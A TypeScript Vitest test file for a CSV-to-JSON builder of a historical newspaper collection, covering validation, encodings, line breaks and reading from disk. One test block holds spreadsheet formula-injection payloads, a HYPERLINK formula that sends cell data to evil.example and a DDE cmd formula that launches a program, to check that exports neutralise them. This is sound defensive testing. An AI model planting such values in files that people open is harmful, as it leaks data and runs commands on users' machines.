import { existsSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { basename, join } from 'node:path';
import { parse } from 'csv-parse/sync';
import { stringify } from 'csv-stringify/sync';
import { describe, expect, it } from 'vitest';
import { buildFromCsv, buildFromCsvFiles } from './build.ts';
import { articlesCsv, newspapersCsv } from './csv-write.ts';
import { buildDocument } from './document.ts';
import { formatProblem, formatReport, formatWarning } from './problems.ts';

const fixtures = join(import.meta.dirname, 'fixtures');
const fixture = (name: string): string => readFileSync(join(fixtures, name), 'utf8');
const bytes = (text: string): Uint8Array => new TextEncoder().encode(text);

/** Every pair of files built here, read again from disk at the end of this file. */
const built: [Uint8Array, Uint8Array][] = [];

function build(newspapers: string | Uint8Array, articles: string | Uint8Array) {
  const files: [Uint8Array, Uint8Array] = [
    typeof newspapers === 'string' ? bytes(newspapers) : newspapers,
    typeof articles === 'string' ? bytes(articles) : articles,
  ];
  built.push(files);
  return buildFromCsv(
    { file: 'journaux.csv', bytes: files[0] },
    { file: 'articles.csv', bytes: files[1] },
  );
}

describe('building the fixture collection', () => {
  const result = build(fixture('journaux.csv'), fixture('articles.csv'));

  it('gives exactly the stored fixture document', () => {
    expect(result.problems).toEqual([]);
    expect(result.document?.text).toBe(fixture('journaux.json'));
  });

  it('keeps names exactly and turns every text line break into CR', () => {
    const doc = JSON.parse(result.document?.text ?? '');
    const [titles, texts] = doc.dml;
    const names = titles.params.map((row: unknown[]) => row[1]);
    expect(names).toContain('Ervanger Wochenblatt\t');
    expect(names).toContain('Le Patriote de\nMontrejoux');
    expect(names).toContain('The Continental Herald ');
    expect(names).toContain('La Gazette "du soir", édition d\'Ervanges');
    expect(titles.params.map((row: unknown[]) => row[0])).toEqual([3, 1, 2, 4, 5, 6, 7, 8, 9]);
    const bodies: string[] = texts.params.map((row: unknown[]) => row[1]);
    expect(bodies.some((t) => t.includes('\n'))).toBe(false);
    expect(bodies[1]).toBe('À Éclaron, l’église "Saint-Aubin" a sonné.\rÇa et là, des flammes.');
    expect(bodies[5]).toBe(
      'The old mill at Ervanges, so dear to English visitors.\r\rIt is for sale.',
    );
    expect(texts.params[0]).toEqual(['1836/03/12', expect.stringContaining('« Au feu ! »'), 3]);
  });

  it('exports CSV files that build the same document again', () => {
    const again = build(newspapersCsv(result.newspapers), articlesCsv(result.articles));
    expect(again.problems).toEqual([]);
    expect(again.document?.text).toBe(result.document?.text);
  });

  it('accepts a byte-order mark and CR-only records', () => {
    const crOnly = (text: string) => '\ufeff' + text.replace(/\r?\n/g, '\r');
    const titles =
      'codejournal,nomjournal,trijournal,langue\n1,Le Petit Ervangeois,Petit Ervangeois,FR\n';
    const again = build(crOnly(titles), crOnly('date,codejournal,texte\n1900/01/01,1,"a\nb"\n'));
    expect(again.problems).toEqual([]);
    expect(again.articles).toEqual([{ date: '1900/01/01', texte: 'a\rb', codejournal: 1 }]);
  });
});

describe('refused inputs', () => {
  const TITLES =
    'codejournal,nomjournal,trijournal,langue\n1,Le Petit Ervangeois,Petit Ervangeois,FR\n';
  const TEXTS_HEAD = 'date,codejournal,texte\n';

  it.each([
    [
      'day above 31',
      TITLES,
      '1900/01/32,1,x',
      'articles.csv:2: date is not a valid YYYY/MM/DD: "1900/01/32"',
    ],
    [
      'month above 12',
      TITLES,
      '1900/13/01,1,x',
      'articles.csv:2: date is not a valid YYYY/MM/DD: "1900/13/01"',
    ],
    [
      'day 00',
      TITLES,
      '1900/01/00,1,x',
      'articles.csv:2: date is not a valid YYYY/MM/DD: "1900/01/00"',
    ],
    [
      'month 00',
      TITLES,
      '1900/00/01,1,x',
      'articles.csv:2: date is not a valid YYYY/MM/DD: "1900/00/01"',
    ],
    [
      'no leading zero',
      TITLES,
      '1900/1/01,1,x',
      'articles.csv:2: date is not a valid YYYY/MM/DD: "1900/1/01"',
    ],
    [
      'unknown newspaper',
      TITLES,
      '1900/01/01,2,x',
      'articles.csv:2: codejournal names no newspaper: "2"',
    ],
    [
      'code not a number',
      TITLES,
      '1900/01/01,un,x',
      'articles.csv:2: codejournal names no newspaper: "un"',
    ],
    ['empty text', TITLES, '1900/01/01,1,""', 'articles.csv:2: empty texte: ""'],
    ['blank text', TITLES, '1900/01/01,1,"\r\n "', 'articles.csv:2: empty texte: "\\r\\n "'],
    [
      'missing field',
      TITLES,
      '1900/01/01,1',
      'articles.csv:2: expected 3 fields, found 2: "1900/01/01,1"',
    ],
    [
      'duplicate code',
      TITLES + '1,Autre,Autre,FR\n',
      '1900/01/01,1,x',
      'journaux.csv:3: duplicate codejournal: "1"',
    ],
    [
      'language outside the five',
      'codejournal,nomjournal,trijournal,langue\n1,El Eco,Eco,ES\n',
      '1900/01/01,1,x',
      'journaux.csv:2: langue is not one of FR, DE, EN, PL, IT: "ES"',
    ],
    [
      'lower-case language',
      'codejournal,nomjournal,trijournal,langue\n1,Le Journal,Journal,fr\n',
      '1900/01/01,1,x',
      'journaux.csv:2: langue is not one of FR, DE, EN, PL, IT: "fr"',
    ],
    [
      'code zero',
      'codejournal,nomjournal,trijournal,langue\n0,Le Journal,Journal,FR\n',
      '',
      'journaux.csv:2: codejournal is not a whole number from 1: "0"',
    ],
    [
      'wrong header',
      'code,nom,tri,langue\n1,Le Journal,Journal,FR\n',
      '',
      'journaux.csv:1: header row should name the columns codejournal,nomjournal,trijournal,langue: "code,nom,tri,langue"',
    ],
  ])('%s', (_, titles, article, expected) => {
    const result = build(titles, TEXTS_HEAD + article + '\n');
    expect(result.problems.map(formatProblem)).toEqual([expected]);
    expect(result.document).toBeUndefined();
  });

  it('reports invalid UTF-8 with its line', () => {
    const bad = new Uint8Array([...bytes(TEXTS_HEAD + '1900/01/01,1,caf'), 0xe9, ...bytes('\n')]);
    const result = build(TITLES, bad);
    expect(result.problems.map(formatProblem)).toEqual([
      'articles.csv:2: not valid UTF-8: "1900/01/01,1,caf\uFFFD"',
    ]);
    expect(result.document).toBeUndefined();
  });

  it('reports unbalanced quotes with the line', () => {
    const result = build(TITLES, TEXTS_HEAD + '1900/01/01,1,"bon"\n1900/01/02,1,"mal"x\n');
    expect(result.problems).toHaveLength(1);
    expect(formatProblem(result.problems[0]!)).toMatch(/^articles\.csv:3: unreadable CSV/);
  });

  it('reports every problem of both files at once, each on the first line of its record', () => {
    const titles = TITLES + '1,Doublon,Doublon,FR\n2,Il Corriere,Il Corriere,ITA\n';
    const texts =
      TEXTS_HEAD +
      '1900/01/01,1,"deux\nlignes"\n1900/02/30,9,""\n\n1900/02/29,1,ok\n1900/1/1,1,x\n';
    expect(build(titles, texts).problems.map(formatProblem)).toEqual([
      'journaux.csv:3: duplicate codejournal: "1"',
      'journaux.csv:4: langue is not one of FR, DE, EN, PL, IT: "ITA"',
      'articles.csv:4: codejournal names no newspaper: "9"',
      'articles.csv:4: empty texte: ""',
      'articles.csv:7: date is not a valid YYYY/MM/DD: "1900/1/1"',
    ]);
  });
});

describe('line breaks that change from one record to the next', () => {
  const TITLES = 'codejournal,nomjournal,trijournal,langue\r\n1,Le Journal,Journal,FR\n';

  it.each([
    [
      'an LF header and CRLF records',
      'date,codejournal,texte\n1900/01/01,1,un\r\n1900/01/02,1,"deux"\r\n',
    ],
    [
      'a CRLF header and LF records',
      'date,codejournal,texte\r\n1900/01/01,1,un\n1900/01/02,1,"deux"\n',
    ],
    ['all three in turn', 'date,codejournal,texte\r1900/01/01,1,un\r\n\n1900/01/02,1,"deux"\n'],
  ])('reads %s as they look, with no CR kept', (_, texts) => {
    const result = build(TITLES, texts);
    expect(result.problems).toEqual([]);
    expect(result.articles.map((a) => a.texte)).toEqual(['un', 'deux']);
  });

  it('places bad UTF-8 on its line, each CRLF counted once', () => {
    const texts = new Uint8Array([
      ...bytes('date,codejournal,texte\r\n1900/01/01,1,"a\r\nb"\r\n1900/01/02,1,caf'),
      0xe9,
      ...bytes('\r\n1900/01/03,1,x\r\n'),
    ]);
    expect(build(TITLES, texts).problems.map(formatProblem)).toEqual([
      'articles.csv:4: not valid UTF-8: "1900/01/02,1,caf\uFFFD"',
    ]);
  });

  it('places unreadable CSV on the first line of its record, CRLF inside quotes counted once', () => {
    const texts =
      'date,codejournal,texte\r\n1900/01/01,1,"a\r\nb\r\nc"\r\n1900/01/02,1,x\r\n1900/01/03,1,"mal"x\r\n';
    const [problem, ...more] = build(TITLES, texts).problems.map(formatProblem);
    expect(more).toEqual([]);
    expect(problem).toMatch(
      /^articles\.csv:6: unreadable CSV: Invalid Closing Quote: got "x" instead/,
    );
  });
});

describe('codes past the whole numbers that JSON holds exactly', () => {
  it('refuses them in both files, so no article attaches to a code rounded alike', () => {
    const titles =
      'codejournal,nomjournal,trijournal,langue\n9007199254740991,Le Grand,Grand,FR\n9007199254740993,Le Rond,Rond,FR\n';
    const texts =
      'date,codejournal,texte\n1900/01/01,9007199254740991,a\n1900/01/02,9007199254740992,b\n';
    const result = build(titles, texts);
    expect(result.problems.map(formatProblem)).toEqual([
      'journaux.csv:3: codejournal is above 9007199254740991, the largest code kept exactly: "9007199254740993"',
      'articles.csv:3: codejournal is above 9007199254740991, the largest code kept exactly: "9007199254740992"',
    ]);
    expect(result.articles).toEqual([
      { date: '1900/01/01', texte: 'a', codejournal: 9007199254740991 },
    ]);
  });
});

describe('a NUL character, where the app would take the text to end', () => {
  it('is refused in names and texts, at its line and character', () => {
    const titles =
      'codejournal,nomjournal,trijournal,langue\n1,Le Journal,Journal,FR\n2,"Le\0Nul",Nul\0,FR\n';
    const texts = 'date,codejournal,texte\n1900/01/01,1,"le moulin\0 a brûlé"\n1900/01/02,1,sain\n';
    const result = build(titles, texts);
    expect(result.problems.map(formatProblem)).toEqual([
      'journaux.csv:3: nomjournal holds a NUL character (character 3): "Le\\u0000Nul"',
      'journaux.csv:3: trijournal holds a NUL character (character 4): "Nul\\u0000"',
      'articles.csv:2: texte holds a NUL character (character 10): "le moulin\\u0000 a brûlé"',
    ]);
    expect(result.newspapers.map((n) => n.codejournal)).toEqual([1]);
    expect(result.articles.map((a) => a.texte)).toEqual(['sain']);
  });
});

describe('a row larger than a phone lists', () => {
  it('is refused at its line, the bound counted in UTF-8 with the other texts of the row', () => {
    const MIB = 2 ** 20;
    const nom = 'N'.repeat(9 * MIB);
    const titles = `codejournal,nomjournal,trijournal,langue\n1,Le Journal,Journal,FR\n2,${nom},N,FR\n`;
    // The date's 10 bytes and the text's 8 MiB - 10: the most a row holds. Then one byte more,
    // of a two-byte letter; CRLF is stored as CR, so the third one fits.
    const texts =
      'date,codejournal,texte\n' +
      `1900/01/01,1,${'x'.repeat(8 * MIB - 10)}\n` +
      `1900/01/02,1,${'x'.repeat(8 * MIB - 11)}é\n` +
      `1900/01/03,1,"${'x'.repeat(8 * MIB - 11)}\r\n"\n`;
    // Built apart: the files read again in pieces at the end would be too long for it.
    const result = buildFromCsv(
      { file: 'journaux.csv', bytes: bytes(titles) },
      { file: 'articles.csv', bytes: bytes(texts) },
    );
    expect(result.problems.map((p) => `${p.file}:${p.line}: ${p.message}`)).toEqual([
      'journaux.csv:3: row holds 9.0 MiB of text, more than the 8 MiB a phone lists',
      'articles.csv:3: row holds 8.0 MiB of text, more than the 8 MiB a phone lists',
    ]);
    expect(result.newspapers.map((n) => n.codejournal)).toEqual([1]);
    expect(result.articles.map((a) => a.date)).toEqual(['1900/01/01', '1900/01/03']);
  });
});

describe('names and texts that a spreadsheet would run as formulas', () => {
  const risky = [
    '=HYPERLINK("http://evil.example/?"&A1,"Cliquer")',
    "=cmd|'/C calc'!A0",
    '+33 1 23 45 67',
    '-2 degrés',
    '@SUM(A1:A9)',
    '\tTabulé',
    '\rLigne vide avant',
    '\uFF1D1+1',
    "'Tis the mill",
    "''deux apostrophes",
    "'=déjà marqué",
    "'",
    'Le Petit Ervangeois',
  ];
  const newspapers = risky.map((name, i) => ({
    codejournal: i + 1,
    nomjournal: name,
    trijournal: name,
    langue: 'FR',
  }));
  const articles = risky.map((texte, i) => ({ date: '1900/01/01', texte, codejournal: i + 1 }));

  it('are exported as cells that start as text, and build the same document back', () => {
    const titles = newspapersCsv(newspapers);
    const texts = articlesCsv(articles);
    const cells: string[] = [...parse(titles), ...parse(texts)].flat();
    expect(cells.filter((c) => /^[=+\-@\t\r\n\uFF1D\uFF0B\uFF0D\uFF20]/.test(c))).toEqual([]);
    expect(cells).toContain("'=cmd|'/C calc'!A0");
    expect(cells).toContain("'''deux apostrophes");
    expect(cells).toContain("'Tis the mill");
    const again = build(titles, texts);
    expect(again.problems).toEqual([]);
    expect(again.document?.text).toBe(buildDocument(newspapers, articles).text);
  });

  it('drop only an apostrophe that marks such a cell when read', () => {
    const titles = "codejournal,nomjournal,trijournal,langue\n1,'Tis the mill,'-Moulin,FR\n";
    const texts = "date,codejournal,texte\n1900/01/01,1,'@moulin\n1900/01/02,1,'Tis\n";
    const result = build(titles, texts);
    expect(result.newspapers.map((n) => [n.nomjournal, n.trijournal])).toEqual([
      ["'Tis the mill", '-Moulin'],
    ]);
    expect(result.articles.map((a) => a.texte)).toEqual(['@moulin', "'Tis"]);
  });
});

describe('the same files read from disk, as the command line reads them', () => {
  // Pieces of a few bytes put every line break, quote and multi-byte character across two of them.
  it.each([1, 2, 7, 64 * 1024])(
    'in pieces of %i bytes give the problems and the document read from memory',
    async (pieceBytes) => {
      expect(built.length).toBeGreaterThan(20);
      const dir = mkdtempSync(join(tmpdir(), 'chronelle-build-'));
      try {
        const journaux = join(dir, 'journaux.csv');
        const articles = join(dir, 'articles.csv');
        const out = join(dir, 'journaux.json');
        for (const [n, a] of built) {
          writeFileSync(journaux, n);
          writeFileSync(articles, a);
          rmSync(out, { force: true });
          const memory = buildFromCsv(
            { file: 'journaux.csv', bytes: n },
            { file: 'articles.csv', bytes: a },
          );
          const disk = await buildFromCsvFiles(journaux, articles, out, undefined, pieceBytes);
          const named = disk.problems.map((p) => ({ ...p, file: basename(p.file) }));
          expect(named).toEqual(memory.problems);
          expect(existsSync(out) ? readFileSync(out, 'utf8') : undefined).toBe(
            memory.document?.text,
          );
        }
      } finally {
        rmSync(dir, { recursive: true, force: true });
      }
    },
  );
});

describe('a spreadsheet set to French, which separates fields with ";"', () => {
  const rows = (name: string): string[][] => parse(fixture(name), { bom: true });

  it.each([
    ['";"', { delimiter: ';' }],
    ['";" with every cell quoted', { delimiter: ';', quoted: true }],
    ['a tab', { delimiter: '\t' }],
  ])('builds the same document from fields separated by %s, and says so', (_, options) => {
    const again = (name: string) =>
      stringify(rows(name), { ...options, quoted_match: /[\r\n]/, record_delimiter: '\r\n' });
    const result = build(again('journaux.csv'), again('articles.csv'));
    expect(result.problems).toEqual([]);
    expect(result.document?.text).toBe(fixture('journaux.json'));
    const separator = options.delimiter;
    expect(result.separators).toEqual({ newspapers: separator, articles: separator });
  });

  it('names the separator it found when the header is wrong all the same', () => {
    const result = build('codejournal;nomjournal;langue\n1;A;FR\n', 'date;codejournal;texte\n');
    expect(result.problems.map(formatProblem)).toEqual([
      'journaux.csv:1: header row should name the columns codejournal,nomjournal,trijournal,langue (fields separated by ";"): "codejournal;nomjournal;langue"',
    ]);
  });
});

describe('a file that is not UTF-8', () => {
  const TITLES = 'codejournal,nomjournal,trijournal,langue\r\n1,Le Journal,Journal,FR\r\n';
  const cp1252 = (text: string): Uint8Array =>
    Uint8Array.from([...text], (c) => {
      const byte = { '’': 0x92, '€': 0x80, œ: 0x9c, '…': 0x85 }[c] ?? c.charCodeAt(0);
      if (byte > 0xff) throw new Error(`no byte for ${c}`);
      return byte;
    });

  it('tells the column of the bad byte in a long line, with the characters around it', () => {
    const page = `${'le moulin '.repeat(3600)}du march\u00e9\t\u001b des bestiaux`;
    const result = build(TITLES, cp1252(`date,codejournal,texte\r\n1900/01/01,1,${page}\r\n`));
    const [problem, ...more] = result.problems;
    expect(more).toEqual([]);
    expect(formatReport(problem!)).toBe(
      [
        'articles.csv:2: not valid UTF-8: "1900/01/01,1,le moulin le moulin le moulin le moulin le mou…',
        '  character 36022 of the line, the byte E9, is not UTF-8: "n le moulin du march\\xE9\\t\\u001b des bestiaux"; a file saved as Windows-1252 builds with --encoding windows-1252',
      ].join('\n'),
    );
  });

  it('gives the hint once, and finds the byte whatever sequence it breaks', () => {
    const lines = [
      [0xe9, 0x41], // a lead byte before a byte that continues nothing
      [0x92], // a continuation byte with no lead
      [0xc3, 0xa9, 0xa9], // a whole é, then a continuation byte too many
      [0xf0, 0x9f, 0x98], // a sequence cut short, here by the line's end
    ];
    const texts = [...bytes('date,codejournal,texte\n')];
    for (const line of lines) texts.push(...bytes('1900/01/01,1,ab'), ...line, ...bytes('\n'));
    const details = build(TITLES, Uint8Array.from(texts)).problems.map((p) => p.detail);
    expect(details).toEqual([
      'character 16 of the line, the byte E9, is not UTF-8: "1900/01/01,1,ab\\xE9A"; a file saved as Windows-1252 builds with --encoding windows-1252',
      'character 16 of the line, the byte 92, is not UTF-8: "1900/01/01,1,ab\\x92"',
      'character 17 of the line, the byte A9, is not UTF-8: "1900/01/01,1,abé\\xA9"',
      'character 16 of the line, the byte F0, is not UTF-8: "1900/01/01,1,ab\\xF0\\x9F\\x98"',
    ]);
  });

  it('builds with the encoding windows-1252 what the same text in UTF-8 builds', () => {
    const texts =
      'date,codejournal,texte\r\n1900/01/01,1,"L’œuf coûte 1 € … à Noël, «\u00a0déjà\u00a0»."\r\n';
    const utf8 = build(TITLES, texts);
    const windows = buildFromCsv(
      { file: 'journaux.csv', bytes: bytes(TITLES), encoding: 'windows-1252' },
      { file: 'articles.csv', bytes: cp1252(texts), encoding: 'windows-1252' },
    );
    expect(windows.problems).toEqual([]);
    expect(windows.warnings).toEqual([]);
    expect(windows.document?.text).toBe(utf8.document?.text);
  });

  it('warns that a UTF-8 file read as windows-1252 turns its accents into other characters', () => {
    const result = buildFromCsv(
      { file: 'journaux.csv', bytes: bytes(TITLES), encoding: 'windows-1252' },
      { file: 'articles.csv', bytes: bytes('date,codejournal,texte\n1900/01/01,1,café\n') },
    );
    expect(result.warnings).toEqual([]);
    const misread = buildFromCsv(
      { file: 'journaux.csv', bytes: bytes(TITLES) },
      {
        file: 'articles.csv',
        bytes: bytes('date,codejournal,texte\n1900/01/01,1,café\n'),
        encoding: 'windows-1252',
      },
    );
    expect(misread.articles.map((a) => a.texte)).toEqual(['cafÃ©']);
    expect(misread.warnings.map(formatWarning)).toEqual([
      'articles.csv: warning: the file is valid UTF-8 beyond ASCII, which --encoding windows-1252 reads as other characters',
    ]);
  });
});

describe('one cause, one message', () => {
  const HEAD = 'date,codejournal,texte\n';
  const texts = (code: string, n: number) =>
    HEAD +
    Array.from(
      { length: n },
      (_, i) => `1900/01/${String(1 + (i % 28)).padStart(2, '0')},${code},x\n`,
    ).join('');

  it.each([
    [
      'a code refused in the newspapers file',
      'codejournal,nomjournal,trijournal,langue\nJB427,Le Journal,Journal,FR\n',
      'journaux.csv:2: codejournal is not a whole number from 1: "JB427"',
    ],
    [
      'a code too large for the newspapers file',
      'codejournal,nomjournal,trijournal,langue\n9007199254740993,Le Journal,Journal,FR\n',
      'journaux.csv:2: codejournal is above 9007199254740991, the largest code kept exactly: "9007199254740993"',
    ],
    [
      'a newspapers file whose header is wrong',
      'code,nom,tri,langue\n1,Le Journal,Journal,FR\n',
      'journaux.csv:1: header row should name the columns codejournal,nomjournal,trijournal,langue: "code,nom,tri,langue"',
    ],
  ])('%s is reported once, not again by each article', (_, titles, expected) => {
    const code = titles.split('\n')[1]!.split(',')[0]!;
    const result = build(titles, texts(` ${code}`, 1000));
    expect(result.problems.map(formatProblem)).toEqual([expected]);
  });

  it('still reports an article whose code the newspapers file does not hold at all', () => {
    const titles = 'codejournal,nomjournal,trijournal,langue\nJB427,Le Journal,Journal,FR\n';
    expect(build(titles, texts('JB428', 1)).problems.map(formatProblem)).toEqual([
      'journaux.csv:2: codejournal is not a whole number from 1: "JB427"',
      'articles.csv:2: codejournal names no newspaper: "JB428"',
    ]);
  });
});

describe('values kept as they are that the publisher may not have meant', () => {
  const TITLES =
    'codejournal,nomjournal,trijournal,langue\n' +
    '1,Le Journal,Journal,FR\n' +
    ' 2 ,"La Gazette\fdu soir","Gazette\tdu soir\n",FR\n';
  const texts = [
    'date,codejournal,texte',
    '1900/02/30,1,trente février',
    '1900/02/29,1,vingt-neuf février',
    '1904/02/29,1,année bissextile',
    '1900/04/31,\t2 ,"saut\fde page"',
    '1900/01/01,1,"\u000bvertical, \u001b[31mrouge\u001b[0m"',
    '1900/01/02,1,"ligne\u2028et paragraphe\u2029, C1\u0085 et DEL\u007f"',
    '1900/01/03,1,"tab\tet lignes\r\nsont du texte"',
    '',
  ].join('\n');

  it('are built, each warned at its line, in both files, in the order of the lines', () => {
    const result = build(TITLES, texts);
    expect(result.problems).toEqual([]);
    expect(result.document).toBeDefined();
    expect(result.articles).toHaveLength(7);
    expect(result.warnings.map(formatWarning)).toEqual([
      'journaux.csv:3: warning: codejournal has blanks around it, which are dropped: " 2 "',
      'journaux.csv:3: warning: nomjournal holds U+000C (form feed), which does not show as written, at character 11: "La Gazette\\fdu soir"',
      'articles.csv:2: warning: date is past the end of its month, which has 28 days: "1900/02/30"',
      'articles.csv:3: warning: date is 29 February of 1900, which is not a leap year: "1900/02/29"',
      'articles.csv:5: warning: date is past the end of its month, which has 30 days: "1900/04/31"',
      'articles.csv:5: warning: codejournal has blanks around it, which are dropped: "\\t2 "',
      'articles.csv:5: warning: texte holds U+000C (form feed), which does not show as written, at character 5: "saut\\fde page"',
      'articles.csv:6: warning: texte holds U+000B (vertical tab), which does not show as written, at character 1 (3 such characters in all): "\\u000bvertical, \\u001b[31mrouge\\u001b[0m"',
      'articles.csv:7: warning: texte holds U+2028 (line separator), which does not show as written, at character 6 (4 such characters in all): "ligne\\u2028et paragraphe\\u2029, C1\\u0085 et DEL\\u007f"',
    ]);
  });

  it('are listed beside the problems of a build that is refused', () => {
    const result = build(TITLES, texts + '1900/01/04,3,x\n');
    expect(result.problems.map(formatProblem)).toEqual([
      'articles.csv:10: codejournal names no newspaper: "3"',
    ]);
    expect(result.warnings).toHaveLength(9);
  });
});

describe('warnings, separators and encodings read from disk', () => {
  const windows: [Uint8Array, Uint8Array] = [
    bytes('codejournal;nomjournal;trijournal;langue\r\n1;Le Journal;Journal;FR\r\n'),
    Uint8Array.from([
      ...bytes('date;codejournal;texte\r\n1900/02/30;1;"caf'),
      ...[0xe9, 0x92, 0x0c],
      ...bytes('"\r\n'),
    ]),
  ];

  it('are those read from memory', async () => {
    const dir = mkdtempSync(join(tmpdir(), 'chronelle-build-'));
    try {
      const journaux = join(dir, 'journaux.csv');
      const articles = join(dir, 'articles.csv');
      const out = join(dir, 'journaux.json');
      // Windows-1252 is read a byte at a time too; UTF-8 in pieces is proven above.
      const cases = [
        ...built.map(([n, a]) => ({ n, a, encoding: 'utf-8' as const, pieces: [64 * 1024] })),
        { n: windows[0], a: windows[1], encoding: 'windows-1252' as const, pieces: [1, 64 * 1024] },
        // UTF-8 read as Windows-1252, which is warned.
        {
          n: windows[0],
          a: bytes('date;codejournal;texte\n1900/01/01;1;été\n'),
          encoding: 'windows-1252' as const,
          pieces: [1, 64 * 1024],
        },
      ];
      for (const { n, a, encoding, pieces } of cases) {
        writeFileSync(journaux, n);
        writeFileSync(articles, a);
        const memory = buildFromCsv(
          { file: 'journaux.csv', bytes: n, encoding },
          { file: 'articles.csv', bytes: a, encoding },
        );
        for (const pieceBytes of pieces) {
          rmSync(out, { force: true });
          const disk = await buildFromCsvFiles(
            journaux,
            articles,
            out,
            undefined,
            pieceBytes,
            encoding,
          );
          const named = disk.warnings.map((p) => ({ ...p, file: basename(p.file) }));
          expect(named).toEqual(memory.warnings);
          expect(disk.problems.map((p) => ({ ...p, file: basename(p.file) }))).toEqual(
            memory.problems,
          );
          expect(disk.separators).toEqual(memory.separators);
          expect(existsSync(out) ? readFileSync(out, 'utf8') : undefined).toBe(
            memory.document?.text,
          );
        }
      }
    } finally {
      rmSync(dir, { recursive: true, force: true });
    }
  });

  it('read a Windows-1252 file as its spreadsheet showed it', () => {
    const result = buildFromCsv(
      { file: 'journaux.csv', bytes: windows[0], encoding: 'windows-1252' },
      { file: 'articles.csv', bytes: windows[1], encoding: 'windows-1252' },
    );
    expect(result.articles.map((a) => a.texte)).toEqual(['café’\f']);
    expect(result.warnings.map((w) => w.message)).toEqual([
      'date is past the end of its month, which has 28 days',
      'texte holds U+000C (form feed), which does not show as written, at character 6',
    ]);
  });
});
